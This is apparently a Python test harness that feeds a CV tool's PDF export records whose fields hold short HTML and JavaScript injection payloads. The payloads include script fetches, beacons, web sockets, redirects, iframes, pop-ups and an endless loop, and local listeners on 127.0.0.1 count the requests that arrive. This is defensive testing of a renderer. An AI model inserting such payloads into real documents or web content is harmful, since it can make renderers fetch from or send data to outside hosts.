#!/usr/bin/env python3
"""Hostile CVs through `cvtool pdf`: markup of at most 50 characters a field,
as a data file holds it, that would fetch, send, navigate, open a window,
write text or loop, printed in designs 1 to 3, one after the other, while
listeners on 127.0.0.1 count what arrives. Not run by CI.

Prints one row per case: for each design the requests that arrived, the
exit status and time of cvtool, and what the PDF's text holds ("name": the
CV's owner name; "SCRIPTED": text a script wrote; "LISTENER": the page the
listener answers with).

Usage: bench/pdf_payloads.py CVTOOL [PORT]   (default 4321, four digits so
that the markup fits 50 characters). The meta refresh, the longest markup,
goes to port 80 and is tried only where a listener can have that port (as
root). Needs poppler-utils.
"""

import os
import socket
import subprocess
import sys
import tempfile
import threading
import time

OWNER = "Hostile Payload"
FIELD_WIDTH = 50  # characters of a stored field, in windows-1256


def cases(port):
    url = f"http://127.1:{port}"
    return {
        "image": [f"<img src={url}/img>"],
        "style sheet": [f"<link rel=stylesheet href={url}/css>"],
        "script source": [f"<script src={url}/js></script>"],
        "frame": [f"<iframe src={url}/frame></iframe>"],
        "fetch": [f'<script>fetch("{url}/fetch")</script>'],
        "beacon": [f'<script>b="{url}/beacon"</script>',
                   '<script>navigator.sendBeacon(b,"CV")</script>'],
        "web socket": [f'<script>new WebSocket("ws://127.1:{port}")</script>'],
        "meta refresh": ["<meta http-equiv=refresh content=0;http://127.1>"],
        "location=": [f'<script>location="{url}/loc"</script>'],
        "document.write": ['<script>document.write("SCRIPTED")</script>'],
        "pop-up": [f'<script>open("{url}/pop")</script>'],
        "for(;;);": ["<script>for(;;);</script>"],
    }


hits = 0
lock = threading.Lock()


def listen(port):
    server = socket.socket()
    server.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    server.bind(("127.0.0.1", port))
    server.listen(64)
    return server


def serve(server):
    global hits
    body = b"<html><body>LISTENERPAGE</body></html>"
    while True:
        conn, _ = server.accept()
        with lock:
            hits += 1
        try:
            conn.settimeout(5)
            conn.recv(65536)
            conn.sendall(b"HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: %d\r\n"
                         b"Connection: close\r\n\r\n" % len(body) + body)
        except OSError:
            pass
        finally:
            conn.close()


def field(text):
    data = text.encode("cp1256")
    assert len(data) <= FIELD_WIDTH, text
    return data + b" " * (FIELD_WIDTH - len(data))


# One stored record: fields 0 to 32, then the list index and English level.
def record(markup):
    texts = [""] * 33
    texts[6] = OWNER
    texts[0] = "Riyadh Street 12"
    texts[3] = "0114567890"
    texts[5] = "ali@example.com"
    texts[11] = "BSc Computer Science King Saud"
    texts[17] = "Developer at a company 2012"
    texts[24] = "To grow as an engineer in a team"
    for slot, text in zip([19, 21, 22], markup):  # skills, hobbies
        texts[slot] = text
    return b"".join(field(t) for t in texts) + field("01")


def run(cvtool, markup, design):
    folder = tempfile.mkdtemp(prefix="cv-hostile-")
    with open(os.path.join(folder, "CVDat.MRV"), "wb") as f:
        f.write(record(markup))
    pdf = os.path.join(folder, "cv.pdf")
    start = time.time()
    try:
        status = subprocess.run([cvtool, "--folder", folder, "pdf", "1", "--design", str(design),
                                 "-o", pdf], capture_output=True, timeout=200).returncode
    except subprocess.TimeoutExpired:
        status = "killed"
    seconds = time.time() - start
    if not os.path.exists(pdf):
        return status, seconds, "no PDF"
    text = subprocess.run(["pdftotext", pdf, "-"], capture_output=True).stdout.decode()
    holds = [w for w, k in (("name", OWNER), ("SCRIPTED", "SCRIPTED"),
                            ("LISTENER", "LISTENERPAGE")) if k in text]
    return status, seconds, ",".join(holds) or "nothing"


def main():
    global hits
    cvtool = sys.argv[1]
    port = int(sys.argv[2]) if len(sys.argv) > 2 else 4321
    servers = [listen(port)]
    try:
        servers.append(listen(80))
    except OSError:
        print("(no listener on port 80: the meta refresh is left out)")
    for server in servers:
        threading.Thread(target=serve, args=(server,), daemon=True).start()
    time.sleep(0.3)
    print("| case | design 1 | design 2 | design 3 |\n|---|---|---|---|")
    for case, markup in cases(port).items():
        if case == "meta refresh" and len(servers) < 2:
            continue
        cells = []
        for design in (1, 2, 3):
            with lock:
                hits = 0
            status, seconds, holds = run(cvtool, markup, design)
            time.sleep(0.3)
            with lock:
                arrived = hits
            cells.append(f"{arrived} requests, exit {status} ({seconds:.1f} s), {holds}")
        print(f"| {case} | " + " | ".join(cells) + " |", flush=True)


if __name__ == "__main__":
    main()
